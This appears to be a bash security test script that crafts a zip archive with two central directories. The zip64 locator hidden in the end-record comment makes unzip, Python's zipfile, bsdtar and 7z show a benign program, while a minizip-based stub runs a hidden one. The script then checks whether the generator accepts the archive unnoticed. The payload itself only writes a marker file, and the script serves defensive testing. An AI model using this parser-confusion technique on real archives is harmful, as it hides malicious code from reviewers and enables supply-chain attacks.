#!/bin/bash
# Two directories in one archive: a plain end record whose comment holds a zip64 locator
# that points to a second, zip64 end record earlier in the file. minizip (and the
# structure check, which finds the end records as minizip does) take the locator nearest
# the end wherever it lies; Info-ZIP unzip, python's zipfile, bsdtar and 7z look for it
# only right before the plain end record. Whoever reviews the archive with those tools
# sees a benign program; the stub runs another one, and create --zip takes it quietly.
. "$(dirname "$0")/lib.sh"
python3 - <<EOS
import sys, struct; sys.path.insert(0, '$ROOT/attack')
from zipcraft import Entry, local_header, central_record, end_record, zip64_end, zip64_locator
benign = Entry('prog', b'#!/bin/sh\necho benign\n')
hidden = Entry('prog', b'#!/bin/sh\necho HIDDEN; : > $MARK\n')
out = bytearray()
benign.offset = len(out); out += local_header(benign) + benign.stored
hidden.offset = len(out); out += local_header(hidden) + hidden.stored
hcd_at = len(out); hcd = central_record(hidden); out += hcd
z64_at = len(out); out += zip64_end(1, len(hcd), hcd_at)
bcd_at = len(out); bcd = central_record(benign); out += bcd
out += end_record(1, len(bcd), bcd_at, comment=zip64_locator(z64_at))
open('two.zip', 'wb').write(bytes(out))
EOS
echo "unzip -p:       $(unzip -p two.zip prog 2>&1 | tail -1)"
echo "python zipfile: $(python3 -c 'import zipfile,sys; print(zipfile.ZipFile("two.zip").read("prog").decode().split(chr(10))[1])')"
echo "bsdtar -xO:     $( (bsdtar -xOf two.zip prog 2>&1 || echo none) | tail -1)"
echo "7z e -so:       $( (7z e -so two.zip prog 2>/dev/null || echo none) | tail -1)"
rm -f g.run; "$GEN" create --stub "$STUB" --zip two.zip --cmd 'prog %argv%' -o g.run 2>gen.err
echo "create --zip:   status $? $(tr '\n' '|' < gen.err)"
"$GEN" list g.run | sed 's/^/   list: /'
./g.run >run.out 2>&1; echo "stub:           status $?: $(tr '\n' '|' < run.out)"
verdict "the tools a reviewer uses show 'benign'; the stub runs the hidden program"
echo "holes: $HOLES"
